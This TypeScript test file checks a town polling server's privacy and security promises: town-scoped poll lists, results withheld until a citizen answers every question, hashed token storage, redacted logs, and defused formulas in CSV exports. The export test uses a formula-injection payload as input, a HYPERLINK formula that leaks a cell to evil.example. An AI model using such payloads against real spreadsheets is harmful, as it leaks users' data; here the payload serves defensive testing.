/*
 * Checks the limits on who sees what and on what leaves the server: polls stay within a town,
 * results wait for a complete set of answers, tokens are stored as digests, exported cells do not
 * start like formulas, and log lines hold no credentials. Most tests act through HTTP as a citizen
 * or official and then look behind the route, in the tables, the sent mails or the captured log.
 * Two officials of different towns are shared by the first suite, while polls and citizens are
 * made per test. The log suite runs its own server with extra hooks.
 */
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { after, before, describe, it } from 'node:test';
import {
  answers,
  createPollWithQuestions,
  databaseTargets,
  pollBody,
  startServer,
  type TestServer,
} from '../helpers/server.ts';
import { mailAttachment } from '../helpers/mail.ts';

/** The cells of an RFC 4180 text, row by row. */
function csvRows(text: string): string[][] {
  // Walks the text one character at a time, with quoted telling whether commas and line ends are
  // content or separators. For example, a,"b,""c""" followed by \r\n gives one row of two cells:
  // a, and b,"c".
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i += 1) {
    const char = text[i] as string;
    // Must come before the plain quote case: inside quotes a doubled quote stands for one, and the
    // extra step of i skips its second half, which would otherwise close the cell.
    if (quoted && char === '"' && text[i + 1] === '"') {
      cell += '"';
      i += 1;
    } else if (char === '"') {
      quoted = !quoted;
    } else if (quoted || (char !== ',' && char !== '\r')) {
      cell += char;
    } else if (char === ',') {
      row.push(cell);
      cell = '';
    } else {
      // A row is stored only on reaching \r, so the text has to end with a line end; a last row
      // without one would be left out.
      rows.push([...row, cell]);
      row = [];
      cell = '';
      i += 1; // the \n after \r
    }
  }
  return rows;
}

for (const kind of databaseTargets()) {
  describe(`what the server promises citizens and officials (${kind})`, () => {
    let server: TestServer;
    let provoOfficial: { token: string; id: number; email: string };
    let oremOfficial: { token: string; id: number; email: string };

    before(async () => {
      server = await startServer(kind);
      provoOfficial = await server.signUp({ town_name: 'Provo', state: 'UT' });
      oremOfficial = await server.signUp({ town_name: 'Orem', state: 'UT' });
      await server.makeOfficial(provoOfficial.email);
      await server.makeOfficial(oremOfficial.email);
    });
    after(() => server.close());

    // Sends the first count answers in question order, one after another, and insists on 201 for
    // each, so a test that relies on them fails here and not later. Leaving count out answers the
    // whole poll.
    const answerAll = async (token: string, questionIds: readonly number[], count = questionIds.length) => {
      for (const body of answers(questionIds).slice(0, count)) {
        const answer = await server.request('POST', '/response/', { token, body });
        assert.equal(answer.status, 201, JSON.stringify(answer.body));
      }
    };

    it("lists only the caller's own town's polls", async () => {
      const provo = await createPollWithQuestions(server, provoOfficial.token);
      const orem = await createPollWithQuestions(server, oremOfficial.token);
      const provoCitizen = await server.signUp({ town_name: 'Provo', state: 'UT' });
      const oremCitizen = await server.signUp({ town_name: 'Orem', state: 'UT' });
      // Each tuple names a caller, a poll they must see and one they must not; a citizen and an
      // official of both towns are covered.
      for (const [who, own, foreign] of [
        [provoCitizen, provo.pollId, orem.pollId],
        [oremCitizen, orem.pollId, provo.pollId],
        [provoOfficial, provo.pollId, orem.pollId],
        [oremOfficial, orem.pollId, provo.pollId],
      ] as const) {
        const town = await server.request('GET', '/town/by_auth/', { token: who.token });
        const list = await server.request('GET', '/poll/', { token: who.token });
        const ids = list.body.map((poll: { id: number }) => poll.id);
        assert.ok(ids.includes(own), 'the own town’s poll is listed');
        assert.ok(!ids.includes(foreign), 'another town’s poll is listed');
        // Covers the whole list, including polls that other tests left on the shared server.
        assert.ok(list.body.every((poll: { town: { id: number } }) => poll.town.id === town.body.id));
      }
    });

    it('shows a citizen the results only once they answered every question, however many others did', async () => {
      const { questionIds } = await createPollWithQuestions(server, provoOfficial.token);
      // Three others finish the poll first. If completion were judged by the poll and not by the
      // caller, late would be let in at once.
      for (let i = 0; i < 3; i += 1) {
        await answerAll((await server.signUp({ town_name: 'Provo', state: 'UT' })).token, questionIds);
      }
      const late = await server.signUp({ town_name: 'Provo', state: 'UT' });
      const results = () =>
        server.request('GET', `/response/?question=${questionIds[0]}`, { token: late.token });
      assert.equal((await results()).status, 403, 'before answering');
      await answerAll(late.token, questionIds, questionIds.length - 1);
      assert.equal((await results()).status, 403, 'with one question left');
      await server.request('POST', '/response/', { token: late.token, body: answers(questionIds)[3] });
      const answered = await results();
      assert.equal(answered.status, 200);
      assert.equal(answered.body.length, 4);
    });

    it('keeps open answers from citizens unless the official shows them, and shows the other kinds', async () => {
      const poll = await server.request('POST', '/poll/', {
        token: provoOfficial.token,
        body: pollBody({ num_questions: 2 }),
      });
      const ask = (body: Record<string, unknown>) =>
        server.request('POST', '/question/', {
          token: provoOfficial.token,
          body: { poll: poll.body.id, ...body },
        });
      // The official leaves the flag out, as a client that does not know it would.
      const open = await ask({ question_text: 'Ideas?', question_type: 'OPEN_RESPONSE', question_number: 0 });
      const numeric = await ask({
        question_text: 'How often?',
        question_type: 'NUMERIC',
        question_number: 1,
        min_numeric_value: 0,
        max_numeric_value: 10,
      });
      // The default depends on the kind of question: hidden for open text, shown for numeric.
      assert.deepEqual(
        [open.body.citizens_can_view_responses, numeric.body.citizens_can_view_responses],
        [false, true],
      );
      // Both writers answer both questions of the poll, so they have met the condition for reading
      // results; what they see next depends on the flag.
      const writers = [
        await server.signUp({ town_name: 'Provo', state: 'UT' }),
        await server.signUp({ town_name: 'Provo', state: 'UT' }),
      ];
      for (const [i, writer] of writers.entries()) {
        for (const body of [
          { question: String(open.body.id), open_response_val: `My private idea ${i}` },
          { question: String(numeric.body.id), numeric_response_val: String(i + 1) },
        ]) {
          assert.equal(
            (await server.request('POST', '/response/', { token: writer.token, body })).status,
            201,
          );
        }
      }
      const read = (token: string, id: number) =>
        server.request('GET', `/response/?question=${id}`, { token });
      const asCitizen = await read(writers[0]!.token, open.body.id);
      // Hidden answers come back as a successful empty list, not as a 403.
      assert.deepEqual([asCitizen.status, asCitizen.body], [200, []]);
      assert.equal((await read(writers[0]!.token, numeric.body.id)).body.length, 2);
      const asOfficial = await read(provoOfficial.token, open.body.id);
      assert.deepEqual(
        asOfficial.body.map((r: { open_response_val: string }) => r.open_response_val).sort(),
        ['My private idea 0', 'My private idea 1'],
      );
    });

    it('keeps only a hash of each token, never the token', async () => {
      const { token, id } = await server.signUp();
      // Sign-up issued the first token and this login issues a second, which is why two rows are
      // expected.
      const second = await server.request('POST', '/user/login/', {
        body: {
          email: (await server.request('GET', `/user/${id}/`, { token })).body.email,
          password: 'correct horse battery',
        },
      });
      const rows = await server.db.selectFrom('auth_tokens').selectAll().where('user_id', '=', id).execute();
      assert.equal(rows.length, 2);
      // The whole rows are searched as text, so a token kept in any column would be found.
      const stored = JSON.stringify(rows);
      for (const given of [token, second.body.token as string]) {
        assert.ok(!stored.includes(given), 'a token is stored as given');
        const digest = createHash('sha256').update(given, 'utf8').digest('hex');
        assert.ok(
          rows.some((row) => row.token_hash === digest),
          'the token’s digest is stored',
        );
      }
      // What is stored does not open the account: only the token itself does.
      for (const row of rows) {
        const answer = await server.request('GET', `/user/${id}/`, { token: row.token_hash });
        assert.equal(answer.status, 401);
      }
    });

    it("defuses a resident's formula in the exported CSV and leaves plain answers as they are", async () => {
      const { pollId, questionIds } = await createPollWithQuestions(server, provoOfficial.token);
      // One text for each of four leading characters that a spreadsheet may take as the start of a
      // formula: =, +, - and @. The first also holds quotes and a comma, so it must pass through
      // CSV quoting unharmed.
      const formulas = [
        '=HYPERLINK("http://evil.example/?leak="&A1,"Click for details")',
        '+1+1',
        '-2+3',
        '@SUM(A1)',
      ];
      const plain = 'A pond, please';
      for (const text of [...formulas, plain]) {
        const resident = await server.signUp({ town_name: 'Provo', state: 'UT' });
        await answerAll(resident.token, questionIds, 3);
        const open = { question: String(questionIds[3]), open_response_val: text };
        assert.equal(
          (await server.request('POST', '/response/', { token: resident.token, body: open })).status,
          201,
        );
      }
      // The number of mails so far is also the index the next one will have, so mails()[before]
      // below is the first mail sent after this point.
      const before = (await server.mails()).length;
      const exported = await server.request('POST', `/poll/${pollId}/export_results/`, {
        token: provoOfficial.token,
        body: { emails: [] },
      });
      assert.equal(exported.status, 200);
      // The mail is read only after the server's jobs have settled; reading sooner might find the
      // list without it.
      await server.jobsSettled();
      const [header, ...rows] = csvRows(mailAttachment((await server.mails())[before] as string, 'text/csv'));
      // The answer column is found by its heading, while the question type is read from the fixed
      // position 6, the seventh column.
      const answerAt = (header as string[]).indexOf('answer');
      const openAnswers = rows
        .filter((row) => row[6] === 'OPEN_RESPONSE')
        .map((row) => row[answerAt] as string);
      assert.equal(openAnswers.length, formulas.length + 1);
      for (const cell of openAnswers) assert.doesNotMatch(cell, /^[=+\-@]/, `${cell} would run as a formula`);
      // endsWith allows something to be put in front of a formula but requires the resident's text
      // to follow unchanged. The plain answer below must match exactly.
      for (const text of formulas)
        assert.ok(
          openAnswers.some((cell) => cell.endsWith(text)),
          `${text} is kept readable`,
        );
      assert.ok(openAnswers.includes(plain));
    });

    it('ends verified residency with a move to another town', async () => {
      // Needs a server of its own for the verified policy, closed in finally so that a failed
      // assertion does not leave it running.
      const verified = await startServer(kind, { residencyPolicy: 'verified' });
      try {
        const official = await verified.signUp({ town_name: 'Orem', state: 'UT' });
        await verified.makeOfficial(official.email);
        // The poll belongs to Orem, the town that mover goes to, so the refusal below comes from
        // the lost verification and not from the town.
        const { questionIds } = await createPollWithQuestions(verified, official.token);
        const mover = await verified.signUp({ town_name: 'Provo', state: 'UT' });
        await verified.repos.users.setResidentVerified(mover.email, true);
        assert.equal(
          (await verified.request('GET', `/user/${mover.id}/`, { token: mover.token })).body
            .is_resident_verified,
          true,
        );
        const moved = await verified.request('POST', `/user/${mover.id}/change_town/`, {
          token: mover.token,
          body: { town: 'Orem', state: 'UT' },
        });
        assert.equal(moved.status, 200);
        assert.equal(moved.body.is_resident_verified, false);
        const answer = await verified.request('POST', '/response/', {
          token: mover.token,
          body: answers(questionIds)[0],
        });
        assert.deepEqual([answer.status, answer.body.code], [400, 750]);
        const stored = await verified.db
          .selectFrom('responses')
          .select('id')
          .where('user_id', '=', mover.id)
          .execute();
        assert.deepEqual(stored, []);
      } finally {
        await verified.close();
      }
    });

    it('reports a poll as answered only once every one of its questions is', async () => {
      const { pollId, questionIds } = await createPollWithQuestions(server, provoOfficial.token);
      // Another citizen completes the poll first, so the check would fail if other people's
      // answers counted towards this citizen's.
      await answerAll((await server.signUp({ town_name: 'Provo', state: 'UT' })).token, questionIds);
      const citizen = await server.signUp({ town_name: 'Provo', state: 'UT' });
      const answered = async () =>
        (await server.request('GET', `/user/${citizen.id}/get_responses/`, { token: citizen.token })).body;
      // Sends bodies 0, 1 and 2 and looks after each one; body 3 follows the loop and completes
      // the poll.
      for (let count = 1; count < questionIds.length; count += 1) {
        await server.request('POST', '/response/', {
          token: citizen.token,
          body: answers(questionIds)[count - 1],
        });
        assert.ok(
          !(await answered()).includes(pollId),
          `reported answered after ${count} of ${questionIds.length}`,
        );
      }
      await server.request('POST', '/response/', { token: citizen.token, body: answers(questionIds)[3] });
      assert.deepEqual(await answered(), [pollId]);
    });

    it('takes no new question into a closed poll', async () => {
      const draft = await server.request('POST', '/poll/', {
        token: provoOfficial.token,
        body: pollBody({ num_questions: 2 }),
      });
      const question = (number: number) => ({
        question_text: `Question ${number}?`,
        question_type: 'OPEN_RESPONSE',
        question_number: number,
        poll: draft.body.id,
      });
      // One of the two questions is in place when the poll closes, which leaves number 1 free and
      // number 0 taken for the two attempts below.
      await server.request('POST', '/question/', { token: provoOfficial.token, body: question(0) });
      const closed = await server.request('PATCH', `/poll/${draft.body.id}/`, {
        token: provoOfficial.token,
        body: { pk: draft.body.id, status: 'CLOSED' },
      });
      assert.equal(closed.status, 200);
      const added = await server.request('POST', '/question/', {
        token: provoOfficial.token,
        body: question(1),
      });
      assert.deepEqual([added.status, added.body.error], [409, 'poll_closed']);
      const replaced = await server.request('POST', '/question/', {
        token: provoOfficial.token,
        body: { ...question(0), question_text: 'Changed?' },
      });
      assert.equal(replaced.status, 409);
      const held = await server.request('GET', `/question/?poll=${draft.body.id}`, {
        token: provoOfficial.token,
      });
      assert.deepEqual(
        held.body.map((q: { question_text: string }) => q.question_text),
        ['Question 0?'],
      );
    });
  });

  describe(`secrets in the log (${kind})`, () => {
    // Filled by the logStream handed to the server, one entry per write, and searched as one text
    // at the end.
    const lines: string[] = [];
    let server: TestServer;

    before(async () => {
      // The debug level lets the 'handling' lines through; at a higher level they would be dropped
      // and the test would lose most of what it searches.
      server = await startServer(
        kind,
        { logLevel: 'debug' },
        { logStream: { write: (line: string) => void lines.push(line) } },
        {
          prepare: (app) => {
            // As a careless handler would: everything it was given, at two levels, and a fault.
            app.addHook('preHandler', async (request) => {
              request.log.debug({ req: { headers: request.headers }, body: request.body }, 'handling');
            });
            app.addHook('onError', async (request, _reply, error) => {
              request.log.error(
                { req: { headers: request.headers }, body: request.body, err: error },
                'refused',
              );
            });
          },
        },
      );
    });
    after(() => server.close());

    it('keeps passwords, tokens and the Authorization header out of every log line', async () => {
      const password = 'hunter2-hunter2-hunter2';
      const { token, id, email } = await server.signUp({ password, firebase_device_id: 'device-secret-1' });
      const newPassword = 'the-next-secret-password';
      // The requests carry credentials in different places: in the body, as password, token,
      // oldPassword and newPassword, and in the Authorization header. Accepted and refused
      // requests are mixed so that both hooks write lines.
      const requests = [
        { method: 'POST', path: '/user/login/', body: { email, password } },
        { method: 'POST', path: '/user/login/', body: { email, password: `${password}-wrong` } },
        { method: 'POST', path: '/check_auth_token', body: { token } },
        { method: 'GET', path: `/user/${id}/`, token },
        { method: 'GET', path: `/user/${id + 1}/`, token },
        {
          method: 'POST',
          path: `/user/${id}/password_reset/`,
          token,
          body: { oldPassword: password, newPassword },
        },
        {
          method: 'POST',
          path: `/user/${id}/password_reset/`,
          token,
          body: { oldPassword: 'x', newPassword: 'short' },
        },
      ];
      // Sent in turn because the order matters: the login with password has to run before the
      // password_reset that replaces it.
      for (const request of requests) await server.request(request.method, request.path, request);
      const log = lines.join('');
      // The requests did log, with their headers and bodies, and the redaction held.
      assert.ok(log.includes('"handling"') && log.includes('"refused"'));
      assert.ok(log.includes('[redacted]'));
      assert.ok(log.includes(email), 'the bodies were logged');
      for (const secret of [password, `${password}-wrong`, newPassword, token, 'device-secret-1']) {
        assert.ok(!log.includes(secret), `${secret} reached the log`);
      }
      // Besides the known tokens, no authorization value may appear in its readable form, which
      // starts with the word Token.
      assert.doesNotMatch(log, /"authorization":"Token/i);
    });
  });
}
